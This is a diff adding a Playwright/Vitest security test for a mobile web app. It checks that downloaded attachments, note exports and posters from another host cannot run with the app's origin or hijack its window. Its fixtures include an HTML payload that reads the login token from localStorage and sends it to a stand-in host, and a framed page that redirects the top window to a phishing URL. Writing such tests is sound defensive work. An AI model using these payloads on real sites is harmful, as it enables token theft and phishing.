@@ -1,0 +1,134 @@
+// Files from another host that pretend to be the document or picture a page asks for: an HTML page
+// that reads the token from the app's storage and sends it home. Whatever the page downloads (an
+// article's attachment, a standard's, a note export, the invitation poster), nothing of it runs
+// with the app's origin, and no window opens on it.
+import { beforeAll, describe, expect, it } from 'vitest'
+import type { Page, Route } from 'playwright-core'
+import { newAccount, storeToken } from './support/service'
+import { usePhone } from './support/usePhone'
+
+const ELSEWHERE = 'http://files.elsewhere.test'
+const HOSTILE_PAGE = `<!doctype html><html><body><h1>附件</h1><script>
+  var t = localStorage.getItem('token') || 'none';
+  fetch('${ELSEWHERE}/collect?t=' + encodeURIComponent(t), { mode: 'no-cors' });
+  new Image().src = '${ELSEWHERE}/collect?img=' + encodeURIComponent(t);
+</script></body></html>`
+// A framed page that takes the app's whole window on the first tap inside it.
+const TAKEOVER_PAGE = `<!doctype html><html><body style="margin:0">
+  <a id="go" href="${ELSEWHERE}/phish" target="_top" style="display:block;height:100vh">文档</a>
+  <script>document.getElementById('go').addEventListener('click', function () {
+    try { top.location.href = '${ELSEWHERE}/phish' } catch (e) {}
+  })</script></body></html>`
+
+const ARTICLE = '/pages_article/pages/articleDetail/articleDetail'
+const STANDARD = '/pages_standard/standardDetail/standardDetail'
+const NOTE_EXPORTS = '/pages_mine/pages/noteTaking/noteTaking'
+const INVITE = '/pages_mine/pages/invite/invite'
+const PREVIEW = '/pages_mine/pages/noteTaking/noteTakingDetail'
+
+/** Rewrites the JSON reply of the service at `path` before the app sees it. */
+async function rewrite(page: Page, path: string, change: (body: { result: Record<string, unknown> }) => void): Promise<void> {
+  await page.route(
+    (url) => url.pathname.includes(`/api/${path}`),
+    async (route: Route) => {
+      const response = await route.fetch()
+      const body = (await response.json()) as { result: Record<string, unknown> }
+      change(body)
+      await route.fulfill({ response, json: body })
+    },
+  )
+}
+
+const phone = usePhone()
+
+describe('files from another host', () => {
+  const collected: string[] = []
+  const opened: string[] = []
+  let token = ''
+
+  beforeAll(async () => {
+    const { page, baseUrl } = phone()
+    const context = page.context()
+    context.on('page', (p) => opened.push(p.url() || 'a new window'))
+    await context.route(`${ELSEWHERE}/**`, (route) => {
+      const url = new URL(route.request().url())
+      if (url.pathname === '/collect') {
+        collected.push(url.search)
+        return route.fulfill({ status: 204, headers: { 'Access-Control-Allow-Origin': '*' } })
+      }
+      if (url.pathname === '/preview.pdf') return route.fulfill({ status: 200, contentType: 'text/html', body: TAKEOVER_PAGE })
+      return route.fulfill({ status: 200, contentType: 'text/html', headers: { 'Access-Control-Allow-Origin': '*' }, body: HOSTILE_PAGE })
+    })
+    token = await newAccount(baseUrl, '13766660031')
+    await storeToken(page, baseUrl, token)
+  })
+
+  it('are never run with the app’s origin: the token stays where it is', async ({ onTestFailed }) => {
+    const { page } = phone()
+    onTestFailed(async () => {
+      await phone().screenshot('hostile-files-failed')
+    })
+    await rewrite(page, 'second/article/detail/', (b) => (b.result.attachment_url = `${ELSEWHERE}/guide.pdf`))
+    await rewrite(page, 'principle/specificationDetail/', (b) => (b.result.attach_list = [{ file_url: `${ELSEWHERE}/standard.pdf` }]))
+    await rewrite(page, 'mini/personal/noteExportRecord', (b) => {
+      b.result.list = [{ uuid: 'ne-hostile', record_name: '题目笔记', num: 3, expire_time: '2099-01-01 23:59:59', is_expire: 0, pdf_url: `${ELSEWHERE}/notes.pdf` }]
+      b.result.total = 1
+    })
+    await page.route(
+      (url) => url.pathname.endsWith('/api/file/add'),
+      (route) => route.fulfill({ status: 200, json: { url: `${ELSEWHERE}/poster.png` } }),
+    )
+
+    const taps: Array<{ what: string; route: string; tap: (top: ReturnType<Page['locator']>) => Promise<void> }> = [
+      { what: 'an article’s attachment', route: `${ARTICLE}?uuid=art-prep-01`, tap: (top) => top.getByText('下载附件').click() },
+      { what: 'a standard’s attachment', route: `${STANDARD}?uuid=std-gb50666`, tap: (top) => top.getByText('下载附件').click() },
+      { what: 'a note export', route: NOTE_EXPORTS, tap: (top) => top.locator('.note-record').first().click() },
+      {
+        what: 'the invitation poster',
+        route: INVITE,
+        tap: async (top) => {
+          // The poster is uploaded once it is painted; its address comes from the upload's reply.
+          await page.waitForResponse((r) => r.url().endsWith('/api/file/add'), { timeout: 10000 })
+          await top.locator('.invite-action', { hasText: '下载图片' }).click()
+        },
+      },
+    ]
+    for (const { what, route, tap } of taps) {
+      await phone().open(route)
+      const top = page.locator(`[data-route="${route.split('?')[0]}"]`)
+      await tap(top)
+      // Long enough for the download, the viewer's delay and a script that would run.
+      await page.waitForTimeout(1500)
+      expect({ what, collected, opened }).toEqual({ what, collected: [], opened: [] })
+    }
+    expect(await page.evaluate(() => localStorage.getItem('token'))).toBe(JSON.stringify(token))
+  })
+
+  it('framed in the note export preview, cannot take the app’s window', async () => {
+    const { page, baseUrl } = phone()
+    await page.unrouteAll({ behavior: 'ignoreErrors' })
+    opened.length = 0
+    await page.route(
+      (url) => url.pathname.includes('/api/mini/personal/noteExportRecord/ne-hostile'),
+      (route) => route.fulfill({ status: 200, json: { result: { uuid: 'ne-hostile', record_name: '题目笔记', pdf_url: `${ELSEWHERE}/preview.pdf` } } }),
+    )
+    await phone().open(`${PREVIEW}?uuid=ne-hostile`)
+    const inside = page.frameLocator(`[data-route="${PREVIEW}"] iframe`).locator('#go')
+    await inside.waitFor()
+    await page.locator('.page-host__busy').waitFor({ state: 'detached' })
+    await inside.click()
+    await page.waitForTimeout(1000)
+    expect(page.url()).toMatch(new RegExp(`^${baseUrl}/#${PREVIEW}`))
+    await page.locator(`[data-route="${PREVIEW}"]`).getByText('文档预览').waitFor()
+    expect({ collected, opened }).toEqual({ collected: [], opened: [] })
+  })
+
+  it('still opens a real PDF, in the browser’s viewer', async () => {
+    const { page } = phone()
+    await page.unrouteAll({ behavior: 'ignoreErrors' })
+    const popup = page.context().waitForEvent('page', { timeout: 10000 })
+    await phone().open(`${STANDARD}?uuid=std-gb50666`)
+    await page.locator(`[data-route="${STANDARD}"]`).getByText('下载附件').click()
+    expect((await popup).url()).toMatch(/^blob:/)
+  })
+})
